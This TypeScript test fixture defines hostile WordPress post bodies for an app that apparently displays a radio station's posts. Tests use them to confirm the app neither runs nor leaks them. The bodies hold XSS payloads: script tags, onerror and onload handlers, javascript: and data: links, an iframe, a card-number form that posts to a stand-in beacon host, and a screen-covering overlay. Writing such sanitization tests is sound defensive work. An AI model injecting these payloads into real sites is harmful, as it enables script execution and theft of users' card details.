/**
 * Posts a station's site could carry that must never run or escape inside the app: the same
 * bodies are seeded into the real WordPress of the peer tests (scripts/wp-seed.php).
 *
 * Whatever would run sets `window.__hostile` and asks for HOSTILE_BEACON; the tests check that
 * neither happens.
 */

/** The address a hostile body asks for when one of its tricks runs. */
export const HOSTILE_BEACON = 'https://hostile.invalid/beacon';

/** The global a hostile body sets when one of its tricks runs. */
export const HOSTILE_MARKER = '__hostile';

export const HOSTILE_TITLE = 'Aviso importante aos ouvintes';
export const LARGE_TITLE = 'Arquivo completo da programação';

/** Script tags, event handlers, script and data links, frames, forms and a cover-the-app style. */
export const HOSTILE_CONTENT = [
  '<p>Leia com atenção o aviso abaixo.</p>',
  `<script>window.${HOSTILE_MARKER}='script';fetch('${HOSTILE_BEACON}?from=script')</script>`,
  `<img src="x" alt="imagem quebrada" onerror="window.${HOSTILE_MARKER}='onerror';fetch('${HOSTILE_BEACON}?from=onerror')">`,
  `<p><a href="javascript:window.${HOSTILE_MARKER}='link';fetch('${HOSTILE_BEACON}?from=link')">Clique para confirmar</a></p>`,
  `<p><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Abrir comprovante</a></p>`,
  `<p><a href="https://example.com/regulamento">Regulamento</a></p>`,
  `<iframe src="${HOSTILE_BEACON}?from=iframe" width="300" height="200"></iframe>`,
  `<svg onload="window.${HOSTILE_MARKER}='svg'"><circle r="4"></circle></svg>`,
  `<form action="${HOSTILE_BEACON}?from=form" method="post"><input name="cartao" placeholder="Número do cartão"><button>Enviar</button></form>`,
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#c00" onclick="window.${HOSTILE_MARKER}='click'">Você ganhou um prêmio!</div>`,
  '<style>body{display:none}</style>',
  '<p>Fim do aviso.</p>',
].join('');

const LARGE_PARAGRAPH = '<p>Registro de programação da semana, com horários, convidados e músicas tocadas. </p>';

/** About a megabyte of plain paragraphs. */
export const LARGE_CONTENT = LARGE_PARAGRAPH.repeat(Math.ceil(1_048_576 / LARGE_PARAGRAPH.length));
